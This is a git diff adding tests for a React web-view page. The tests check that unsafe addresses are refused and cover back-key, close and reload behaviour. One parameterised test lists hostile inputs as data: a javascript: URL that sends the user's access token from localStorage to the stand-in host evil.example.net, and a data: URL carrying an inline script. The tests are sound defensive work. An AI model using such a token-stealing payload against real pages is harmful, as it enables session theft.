@@ -1,11 +1,16 @@
 import { act, fireEvent, screen } from '@testing-library/react';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
+import { appService } from '../../platform/app';
+import type { FakeApp } from '../../platform/fake/fake_app';
+import type { FakeUrlLauncher } from '../../platform/fake/fake_url_launcher';
 import type { FakeWebView } from '../../platform/fake/fake_web_view';
+import { urlLauncherService } from '../../platform/url_launcher';
 import { webViewService } from '../../platform/web_view';
 import { NavigatorUtils } from '../../routers/navigator_utils';
 import { QVWebViewRoute } from '../../routers/route_table.g';
 import { eagerScreen } from '../../routers/screen_slot';
 import { Log } from '../../utils/log';
+import { Toast } from '../../utils/toast_utils';
 import { mountStack, settle, stackNames } from '../common/screen_test_kit';
 import { QVWebViewPage } from './web_view_page';
 
@@ -70,6 +75,58 @@ describe('QVWebViewPage', () => {
     expect(stackNames(router)).toEqual(['MainRoute']);
     expect(view.calls).not.toContain('goBack');
     expect(view.disposed).toBe(true);
+  });
+
+  it.each([
+    ['javascript:fetch("https://evil.example.net/?t="+localStorage.getItem("user_accessToken"))'],
+    ['data:text/html,<script>alert(1)</script>'],
+    ['blob:https://localhost/5d1c'],
+    ['file:///android_asset/public/index.html'],
+    ['#/UsersManual'],
+    ['https://user:pass@www.example.com/'],
+  ])('refuses %j with "链接无效": nothing is loaded and the page closes', async (address) => {
+    const toasts = vi.spyOn(Toast, 'show');
+    const router = await open('用户协议', address);
+    expect(toasts.mock.calls).toEqual([['链接无效']]);
+    expect(web().instances).toEqual([]);
+    expect((urlLauncherService.get() as FakeUrlLauncher).opened).toEqual([]);
+    expect(stackNames(router)).toEqual(['MainRoute']);
+  });
+
+  it("hands another app's scheme to the URL launcher, loads nothing and closes", async () => {
+    const router = await open('支付宝', 'alipays://platformapi/startapp?appId=20000067');
+    await settle();
+    expect((urlLauncherService.get() as FakeUrlLauncher).opened).toEqual([
+      'alipays://platformapi/startapp?appId=20000067',
+    ]);
+    expect(web().instances).toEqual([]);
+    expect(stackNames(router)).toEqual(['MainRoute']);
+  });
+
+  it('the system back key goes back in the web history first, then pops', async () => {
+    const router = await open();
+    act(() => void current().navigate('https://www.example.com/page2'));
+    act(() => (appService.get() as FakeApp).pressBack());
+    await settle();
+    expect(current().currentUrl).toBe(ADDRESS);
+    expect(stackNames(router)).toEqual(['MainRoute', 'QVWebViewRoute']);
+    act(() => (appService.get() as FakeApp).pressBack());
+    await settle();
+    expect(stackNames(router)).toEqual(['MainRoute']);
+  });
+
+  it('closing the system web view with its own button pops the page', async () => {
+    const router = await open();
+    act(() => current().close());
+    await settle();
+    expect(stackNames(router)).toEqual(['MainRoute']);
+  });
+
+  it('shows no reload button where the web view cannot reload (the system web view)', async () => {
+    web().reloadable = false;
+    await open();
+    expect(screen.queryByTestId('web_view_page.reload')).toBeNull();
+    expect(current().currentUrl).toBe(ADDRESS);
   });
 
   it('draws a document held in memory instead of an address', async () => {
